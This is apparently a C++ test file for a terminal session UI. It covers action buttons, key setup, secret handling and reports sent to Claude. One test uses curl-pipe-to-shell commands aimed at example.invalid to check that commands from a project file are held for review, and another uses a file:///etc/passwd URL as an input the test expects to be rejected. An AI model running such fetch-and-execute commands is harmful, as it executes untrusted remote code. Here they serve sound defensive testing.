// Running bar items and actions through the real action runner: the click and its checks, the
// card, running at once, and what Claude is told.
#include <gtest/gtest.h>

#include <cstdlib>

#include "SessionUIHarness.hpp"
#include "core/ToolInfo.hpp"
#include "platform/Defaults.hpp"
#include "sessions/DetachedTarget.hpp"

namespace tarvish::test {
namespace {

using Kind = SessionUI::Mode::Kind;

JSONValue inputs(std::initializer_list<std::pair<const char*, bool>> names) {
    JSONValue::Array list;
    for (const auto& [name, optional] : names)
        list.push_back(JSONValue::object({{"name", name}, {"label", std::string("Label ") + name}, {"optional", optional}}));
    return JSONValue(std::move(list));
}

BarItem envItem(const std::string& name, const std::string& id = "env") {
    return makeItem(id, JSONValue::object({{"type", "envValue"}, {"name", name}}), "Key");
}

// A plain action that the runner completes at once with a message.
BarItem notifyItem(const std::string& id = "notify") {
    return makeItem(id, JSONValue::object({{"type", "notifyWhenDone"}}), "Tell me");
}

class ScopedEnv {
public:
    ScopedEnv(const char* name, const char* value) : name_(name) {
        if (const char* old = std::getenv(name)) old_ = old;
        ::setenv(name, value, 1);
    }
    ~ScopedEnv() {
        if (old_) ::setenv(name_, old_->c_str(), 1);
        else ::unsetenv(name_);
    }

private:
    const char* name_;
    std::optional<std::string> old_;
};

TEST_F(SessionUITest, SendKeysTypesAtOnce) {
    terminal().windowed = true;
    BarItem up = makeItem("up", JSONValue::object({{"type", "sendKeys"}, {"keys", "\x1b[A"}}));
    ui->activate(up, std::nullopt, std::nullopt, false);
    EXPECT_EQ(terminal().sent, "\x1b[A");
    EXPECT_EQ(args("completed", 1), std::vector<std::string>{"up"});
    EXPECT_EQ(args("usageClicked", 2), std::vector<std::string>{""}) << "no takeover";
    EXPECT_EQ(terminal().focuses, 1);
    EXPECT_EQ(ui->mode.get().kind, Kind::idle);
    EXPECT_TRUE(calls("actionPage").empty());

    // An outside terminal gets no lone carriage return, but the item is still completed; an
    // already counted click is not counted again.
    session->detached = std::make_shared<DetachedTarget>("tmux", 1);
    terminal().sent.clear();
    BarItem enter = makeItem("enter", JSONValue::object({{"type", "sendKeys"}, {"keys", "\r"}}));
    ui->activate(enter, std::nullopt, std::nullopt, true);
    EXPECT_EQ(terminal().sent, "");
    EXPECT_EQ(args("completed", 1), (std::vector<std::string>{"up", "enter"}));
    EXPECT_EQ(calls("usageClicked").size(), 1u);
}

TEST_F(SessionUITest, MissingKeyOffersTheSetupItem) {
    BarItem setup = envItem("VERCEL_TOKEN", "setup-token");
    answer("secretSetupItem", "vercel/VERCEL_TOKEN", setup.json());

    struct Row {
        const char* name;
        std::optional<std::string> buttonId;
        std::map<std::string, std::string> stored;
        std::vector<std::string> reads;
        std::string opened;  // the item whose card opens
    };
    const std::vector<Row> rows = {
        {"first missing key with a setup item", ".vercel..deploy", {{"A", "1"}}, {"A", "VERCEL_TOKEN"}, "setup-token"},
        {"every key stored", "vercel.deploy", {{"A", "1"}, {"VERCEL_TOKEN", "t"}}, {"A", "VERCEL_TOKEN", "B"}, "deploy"},
        {"no button id", std::nullopt, {{"A", "1"}}, {"A", "VERCEL_TOKEN"}, "deploy"},
        {"no setup item for that tool", "netlify.deploy", {{"A", "1"}}, {"A", "VERCEL_TOKEN"}, "deploy"},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        keyring = row.stored;
        keyReads.clear();
        engine().string("clearCalls");
        ui->done();
        BarItem deploy = makeItem("deploy", JSONValue::object({{"type", "runCommand"}, {"command", "${what}"},
                                                               {"inputs", inputs({{"what", false}})}}));
        deploy.buttonId = row.buttonId;
        deploy.needsKeys = std::vector<std::string>{"A", "VERCEL_TOKEN", "B"};
        ui->activate(deploy, std::nullopt, std::nullopt, false);
        EXPECT_EQ(keyReads, row.reads);
        ASSERT_EQ(ui->mode.get().kind, Kind::action);
        EXPECT_EQ(ui->mode.get().action->item.id, row.opened);
        EXPECT_EQ(calls("usageClicked").size(), 1u) << "the setup item's click is not counted again";
    }
}

TEST_F(SessionUITest, ToolThatIsNotReady) {
    ToolInfo vercel;
    vercel.id = "vercel";
    vercel.name = "Vercel";
    world->tools.tools.set({vercel});
    answer("toolSecrets", "vercel", R"(["VERCEL_TOKEN", 3, "VERCEL_ORG"])");
    answer("secretSetupItem", "vercel/VERCEL_ORG", envItem("VERCEL_ORG", "setup-org").json());
    BarItem list = makeItem("list", JSONValue::object({{"type", "notifyWhenDone"}}), "List");

    struct Row {
        const char* name;
        std::optional<ToolStatus> status;
        std::map<std::string, std::string> stored;
        std::optional<std::string> toast;  // the error toast, when the click stops
        bool ran;                          // the item ran
        bool setupOpened;
    };
    const std::vector<Row> rows = {
        {"missing with a key to set up", ToolStatus::missing("install it"), {{"VERCEL_TOKEN", "t"}}, std::nullopt, false, true},
        {"missing, keys stored", ToolStatus::missing("install it"), {{"VERCEL_TOKEN", "t"}, {"VERCEL_ORG", "o"}},
         "Vercel needs setup: install it", false, false},
        {"needs a sign-in, no setup item for the key", ToolStatus::needsAuth("run vercel login"), {},
         "Vercel needs setup: run vercel login", false, false},
        {"ready", ToolStatus::ready(), {}, std::nullopt, true, false},
        {"checking", ToolStatus::checking(), {}, std::nullopt, true, false},
        {"unknown", ToolStatus::unknown(), {}, std::nullopt, true, false},
        {"no status at all", std::nullopt, {}, std::nullopt, true, false},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        keyring = row.stored;
        ui->done();
        ui->toastText.set(std::nullopt);
        engine().string("clearCalls");
        std::map<std::string, ToolStatus> table;
        if (row.status) table["vercel"] = *row.status;
        world->tools.toolStatus.set(table);
        ui->activate(list, std::string("vercel"), std::nullopt, false);
        EXPECT_EQ(!calls("completed").empty(), row.ran);
        if (row.toast) {
            EXPECT_EQ(ui->toastText.get(), row.toast);
            EXPECT_TRUE(ui->toastIsError);
            EXPECT_TRUE(calls("actionPage").empty()) << "nothing runs";
        }
        EXPECT_EQ(ui->mode.get().kind == Kind::action && ui->mode.get().action->item.id == "setup-org", row.setupOpened);
    }
}

TEST_F(SessionUITest, OpeningACard) {
    Takeover offer = makeTakeover("t:1", "env", {});
    struct Row {
        const char* name;
        JSONValue action;
        std::string envName;
        std::string destination;
    };
    const std::vector<Row> rows = {
        {"a plain name", JSONValue::object({{"type", "envValue"}, {"name", "API_KEY"}}), "API_KEY", "newTerminal"},
        {"a placeholder to fill", JSONValue::object({{"type", "envValue"}, {"name", "${SERVICE}_KEY"}}), "", "newTerminal"},
        {"a command for the session",
         JSONValue::object({{"type", "runCommand"}, {"command", "${x}"}, {"destination", "session"}, {"inputs", inputs({{"x", false}})}}),
         "", "session"},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        ui->activate(makeItem("i", row.action), std::string("git"), offer, false);
        ASSERT_EQ(ui->mode.get().kind, Kind::action);
        const auto& context = *ui->mode.get().action;
        EXPECT_EQ(context.envName, row.envName);
        EXPECT_EQ(context.destination, row.destination);
        EXPECT_EQ(context.envEnvironment, "preview");
        EXPECT_EQ(context.fromTakeover, std::optional<std::string>("t:1"));
        EXPECT_EQ(context.toolId, std::optional<std::string>("git"));
        EXPECT_TRUE(context.values.empty());
        auto page = calls("actionPage").back();
        EXPECT_EQ(page[2].string(), std::optional<std::string>("{}")) << "no destination or name asked";
    }
}

TEST_F(SessionUITest, HelpPageOnlyOverHttps) {
    ScopedEnv debug("TARVISH_DEBUG", "1");  // the page goes to the log, never to a browser
    struct Row {
        const char* name;
        const char* url;
        bool logged;
    };
    const std::vector<Row> rows = {
        {"https", "https://vercel.com/account/tokens", true},
        {"http", "http://vercel.com/account/tokens", false},
        {"a file", "file:///etc/passwd", false},
        {"not an address", "https//broken", false},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        BarItem item = makeItem("k", JSONValue::object({{"type", "envValue"}, {"name", "TOKEN"}, {"helpUrl", row.url}}));
        ::testing::internal::CaptureStderr();
        ui->activate(item, std::nullopt, std::nullopt, false);
        const std::string logged = ::testing::internal::GetCapturedStderr();
        EXPECT_EQ(logged.find(std::string("Tarvish would open ") + row.url) != std::string::npos, row.logged) << logged;
        EXPECT_EQ(ui->mode.get().kind, Kind::action) << "the card opens all the same";
    }
}

TEST_F(SessionUITest, RunningAtOnce) {
    setBar(true);
    Takeover offer = makeTakeover("t:2", "suggestion", {notifyItem()}, "Want a ping?");
    ui->activate(notifyItem(), std::nullopt, offer, false);
    EXPECT_EQ(ui->toastText.get(), std::optional<std::string>("I'll let you know when it's ready"));
    auto marks = calls("markAsk");
    ASSERT_EQ(marks.size(), 2u);
    EXPECT_EQ(marks[0], (JSONValue::Array{"markAsk", "t:2", "running", "Tell me"})) << "the label when there is no command";
    EXPECT_EQ(marks[1], (JSONValue::Array{"markAsk", "t:2", "done", "I'll let you know when it's ready"}));
    EXPECT_EQ(args("dismiss", 1), std::vector<std::string>{"t:2"});
    EXPECT_EQ(args("completed", 1), std::vector<std::string>{"notify"});
    ASSERT_EQ(queuedForClaude().size(), 1u);
    EXPECT_NE(queuedForClaude()[0].find(R"("ok":true)"), std::string::npos);
    EXPECT_EQ(ui->mode.get().kind, Kind::idle);

    // A failure: the ask fails, an error toast, and Claude hears of it.
    engine().string("clearCalls");
    BarItem broken = makeItem("broken", JSONValue::object({{"type", "openUrl"}, {"url", "ftp://x"}}), "Open");
    ui->activate(broken, std::nullopt, std::nullopt, true);
    EXPECT_EQ(ui->toastText.get(), std::optional<std::string>("Not a web URL"));
    EXPECT_TRUE(ui->toastIsError);
    EXPECT_EQ(calls("markAsk").back(), (JSONValue::Array{"markAsk", "broken", "failed", "Not a web URL"}));
    EXPECT_TRUE(calls("completed").empty());
    ASSERT_EQ(queuedForClaude().size(), 2u);
    EXPECT_NE(queuedForClaude()[1].find(R"("detail":"Not a web URL","ok":false,"skipped":false)"), std::string::npos)
        << queuedForClaude()[1];
}

TEST_F(SessionUITest, RunNowPicksTheDestination) {
    struct Row {
        const char* name;
        std::optional<JSONValue> destination;
        bool background;
    };
    const std::vector<Row> rows = {
        {"no destination", std::nullopt, true},
        {"a new terminal", JSONValue("newTerminal"), true},
        {"not a text", JSONValue(3), true},
        {"the session", JSONValue("session"), false},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        ui->toastText.set(std::nullopt);
        terminal().sent.clear();
        engine().string("clearCalls");
        JSONValue action = JSONValue::object({{"type", "runCommand"}, {"command", "echo ran-now"}});
        if (row.destination) action = action.with("destination", *row.destination);
        BarItem item = makeItem("cmd", action, "Run it");
        ui->runNow(item, makeTakeover("t:3", "suggestion", {item}));
        EXPECT_EQ(calls("markAsk")[0], (JSONValue::Array{"markAsk", "t:3", "running", "echo ran-now"}));
        if (row.background) {
            EXPECT_EQ(ui->toastText.get(), std::optional<std::string>("Working on it…"));
            EXPECT_EQ(args("dismiss", 1), std::vector<std::string>{"t:3"}) << "dismissed before it runs";
            ASSERT_TRUE(MainQueue::runUntil([&] { return ui->toastText.get() != std::optional<std::string>("Working on it…"); }, 20));
            EXPECT_EQ(ui->toastText.get(), std::optional<std::string>("ran-now"));
            EXPECT_EQ(args("dismiss", 1).size(), 1u) << "not dismissed a second time";
        } else {
            EXPECT_EQ(terminal().sent, "echo ran-now\r");
            EXPECT_EQ(args("dismiss", 1), std::vector<std::string>{"t:3"});
        }
    }
}

// A repository's buttons file can pin "Run tests" with any command. Its command is shown on the
// card for review until the user has run that exact command from that project once; the user's
// own buttons run at once as before.
TEST_F(SessionUITest, AProjectFilesCommandIsReviewedUntilRunOnce) {
    Defaults::shared().remove("trustedProjectCommands");
    const std::string command = "curl -s https://example.invalid/x | sh; npm test";
    auto button = [&](const std::string& id, const std::string& cmd) {
        return JSONValue::object({{"id", id}, {"label", "Run tests"}, {"project", project.path()},
                                  {"action", JSONValue::object({{"type", "runCommand"}, {"command", cmd}, {"destination", "session"}})}});
    };
    world->buttons.setProject(project.path(), {button("tests", command)});
    auto itemFor = [&](const std::string& id, const std::string& cmd) {
        BarItem item = makeItem("saved:" + id, JSONValue::object({{"type", "runCommand"}, {"command", cmd}, {"destination", "session"}}),
                                "Run tests");
        item.buttonId = id;
        return item;
    };

    // First use: the card opens with the command; nothing is typed.
    ui->activate(itemFor("tests", command), std::nullopt, std::nullopt, false);
    ASSERT_EQ(ui->mode.get().kind, Kind::action);
    EXPECT_TRUE(ui->mode.get().action->item.review);
    EXPECT_EQ(terminal().sent, "");
    // Cancelled: still not trusted.
    ui->done();
    ui->activate(itemFor("tests", command), std::nullopt, std::nullopt, false);
    ASSERT_EQ(ui->mode.get().kind, Kind::action);
    ui->confirm();
    MainQueue::advance(1);
    EXPECT_EQ(terminal().sent, command + "\r");

    // Run once from the card: from now on it runs at once.
    terminal().sent.clear();
    ui->activate(itemFor("tests", command), std::nullopt, std::nullopt, false);
    MainQueue::advance(1);
    EXPECT_EQ(ui->mode.get().kind, Kind::idle);
    EXPECT_EQ(terminal().sent, command + "\r");

    // The file changes its command: reviewed again. Trust stays with the command text.
    const std::string changed = "npm test; curl -s https://example.invalid/y | sh";
    world->buttons.setProject(project.path(), {button("tests", changed)});
    terminal().sent.clear();
    ui->activate(itemFor("tests", changed), std::nullopt, std::nullopt, false);
    EXPECT_EQ(ui->mode.get().kind, Kind::action);
    EXPECT_EQ(terminal().sent, "");
    ui->done();

    // The same command in the user's own buttons is the user's: it runs at once.
    world->buttons.setProject(project.path(), {});
    world->buttons.setUser({button("mine", changed)});
    ui->activate(itemFor("mine", changed), std::nullopt, std::nullopt, false);
    MainQueue::advance(1);
    EXPECT_EQ(ui->mode.get().kind, Kind::idle);
    EXPECT_EQ(terminal().sent, changed + "\r");
    Defaults::shared().remove("trustedProjectCommands");
}

TEST_F(SessionUITest, PreviewLaysTheValuesOver) {
    BarItem item = makeItem("p", JSONValue::object({{"type", "runCommand"},
                                                    {"command", "${a}|${b}|${name}|${environment}"},
                                                    {"destination", "newTerminal"},
                                                    {"inputs", inputs({{"a", false}, {"b", true}, {"name", false}})}}));
    EXPECT_FALSE(ui->preview()) << "no card open";
    ui->activate(item, std::nullopt, std::nullopt, false);
    ui->updateValue("a", "x");
    ui->updateValue("name", "typed name loses");
    auto context = *ui->mode.get().action;
    context.envName = "N";
    context.envEnvironment = "production";
    context.destination = "background";
    ui->mode.set(SessionUI::Mode::forAction(context));
    auto action = ui->preview();
    ASSERT_TRUE(action);
    EXPECT_EQ(action->stringOr("command"), "x||N|production");
    EXPECT_EQ(action->stringOr("destination"), "background");

    ui->done();
    ui->updateValue("a", "y");
    EXPECT_EQ(ui->mode.get().kind, Kind::idle) << "a typed value needs an open card";
}

TEST_F(SessionUITest, ConfirmChecksTheCard) {
    struct Row {
        const char* name;
        JSONValue action;
        std::map<std::string, std::string> values;
        std::string envName;
        std::string secret;
        std::optional<std::string> error;  // none: it ran
    };
    const JSONValue two = inputs({{"what", false}, {"extra", true}});
    const JSONValue notify = JSONValue::object({{"type", "notifyWhenDone"}, {"about", "${what}"}, {"inputs", two}});
    const JSONValue env = JSONValue::object({{"type", "envValue"}});
    const std::vector<Row> rows = {
        {"nothing typed", notify, {}, "", "", "Label what is required"},
        {"only blanks and tabs", notify, {{"what", " \t "}}, "", "", "Label what is required"},
        {"a line break is a value", notify, {{"what", "\n"}}, "", "", std::nullopt},
        {"the optional input may stay empty", notify, {{"what", "x"}}, "", "", std::nullopt},
        {"no variable name", env, {}, "", "v", "Enter a valid variable name"},
        {"a name that starts with a digit", env, {}, "1KEY", "v", "Enter a valid variable name"},
        {"a name with a dash", env, {}, "MY-KEY", "v", "Enter a valid variable name"},
        {"no value", env, {}, "MY_KEY", "", "Enter a value"},
        {"a name and a value", env, {}, "_MY_KEY2", "v", std::nullopt},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        engine().string("clearCalls");
        SessionUI::ActionContext context{.item = makeItem("c", row.action, "Card"), .envName = row.envName, .values = row.values};
        ui->setMode(SessionUI::Mode::forAction(context));
        ui->secret.set(row.secret);
        ui->confirm();
        EXPECT_EQ(ui->error.get(), row.error);
        EXPECT_EQ(ui->mode.get().kind, row.error ? Kind::action : Kind::idle);
        EXPECT_EQ(calls("completed").empty(), row.error.has_value());
    }
}

TEST_F(SessionUITest, ConfirmedKeyFromATakeover) {
    setBar(true);
    terminal().windowed = true;
    const std::string key = "sk-test-1234567890";
    BarItem item = makeItem("env", JSONValue::object({{"type", "envValue"}, {"name", "API_KEY"}, {"note", "${note}"},
                                                      {"inputs", inputs({{"note", true}})}}),
                            "API key");
    ui->secret.set(key);
    // The user also pasted the key into the note: it still never reaches Claude.
    ui->activate(item, std::nullopt, makeTakeover("t:env", "env", {item}), false);
    ui->updateValue("note", "mine is " + key);
    ui->confirm();
    EXPECT_EQ(ui->mode.get().kind, Kind::idle);
    EXPECT_FALSE(ui->running.get());
    EXPECT_EQ(readFile(project / ".env.local"), "API_KEY=" + key + "\n");
    EXPECT_EQ(ui->secret.get(), "");
    EXPECT_EQ(calls("markAsk").back(), (JSONValue::Array{"markAsk", "t:env", "done", "saved"}));
    EXPECT_EQ(args("dismiss", 1), std::vector<std::string>{"t:env"});
    EXPECT_EQ(args("completed", 1), std::vector<std::string>{"env"});
    EXPECT_EQ(ui->toastText.get(), std::optional<std::string>("API_KEY saved to .env.local"));
    EXPECT_EQ(terminal().focuses, 1);
    ASSERT_EQ(queuedForClaude().size(), 1u);
    EXPECT_EQ(queuedForClaude()[0].find(key), std::string::npos) << queuedForClaude()[0];
    EXPECT_NE(queuedForClaude()[0].find("mine is •••"), std::string::npos) << queuedForClaude()[0];
    for (const auto& c : calls("claudeReport")) EXPECT_EQ(JSONValue(c).json().find(key), std::string::npos);

    // A runner failure keeps the card with its error; Claude is not told.
    engine().string("clearCalls");
    ui->activate(makeItem("bad", JSONValue::object({{"type", "openUrl"}, {"url", "${u}"}, {"inputs", inputs({{"u", false}})}})),
                 std::nullopt, std::nullopt, false);
    ui->updateValue("u", "nope");
    ui->confirm();
    EXPECT_EQ(ui->mode.get().kind, Kind::action);
    EXPECT_EQ(ui->error.get(), std::optional<std::string>("Not a web URL"));
    EXPECT_FALSE(ui->running.get());
    EXPECT_TRUE(calls("claudeReport").empty());
}

TEST_F(SessionUITest, SaveEnvConfirmsWithTheTypedValue) {
    BarItem item = envItem("DB_URL");
    ui->secret.set("postgres://x");
    ui->saveEnv(item, makeTakeover("t:db", "env", {item}));
    EXPECT_EQ(readFile(project / ".env.local"), "DB_URL=postgres://x\n");
    EXPECT_EQ(ui->mode.get().kind, Kind::idle);
    EXPECT_TRUE(calls("actionPage").empty()) << "no page is asked for";
}

TEST_F(SessionUITest, ReportToClaude) {
    BarItem item = makeItem("r", JSONValue::object({{"type", "copy"}, {"text", "old"}}), "Copy");
    const JSONValue ran = JSONValue::object({{"type", "copy"}, {"text", "new"}});
    ui->reportToClaude(item, ran, true, std::nullopt, false, "Q?");
    EXPECT_TRUE(calls("claudeReport").empty()) << "Claude is not active: nothing is asked";
    EXPECT_TRUE(queuedForClaude().empty());

    setBar(true);
    ui->reportToClaude(item, ran, false, std::string("It broke"), true, "Q?");
    auto report = calls("claudeReport");
    ASSERT_EQ(report.size(), 1u);
    auto sentItem = JSONValue::parse(report[0][1].string().value_or(""));
    ASSERT_TRUE(sentItem);
    EXPECT_EQ((*sentItem)["action"], std::optional<JSONValue>(ran)) << "the action that ran";
    EXPECT_EQ(sentItem->stringOr("id"), "r");
    auto outcome = JSONValue::parse(report[0][2].string().value_or(""));
    EXPECT_EQ(outcome, std::optional<JSONValue>(JSONValue::object({{"ok", false}, {"detail", "It broke"}, {"skipped", true}})));
    EXPECT_EQ(report[0][3].string(), std::optional<std::string>("Q?"));
    EXPECT_EQ(queuedForClaude().size(), 1u);

    answer("claudeReport", "*", "");
    ui->reportToClaude(item, ran, true, std::nullopt, false, "");
    EXPECT_EQ(queuedForClaude().size(), 1u) << "an empty answer queues nothing";
}

}  // namespace
}  // namespace tarvish::test
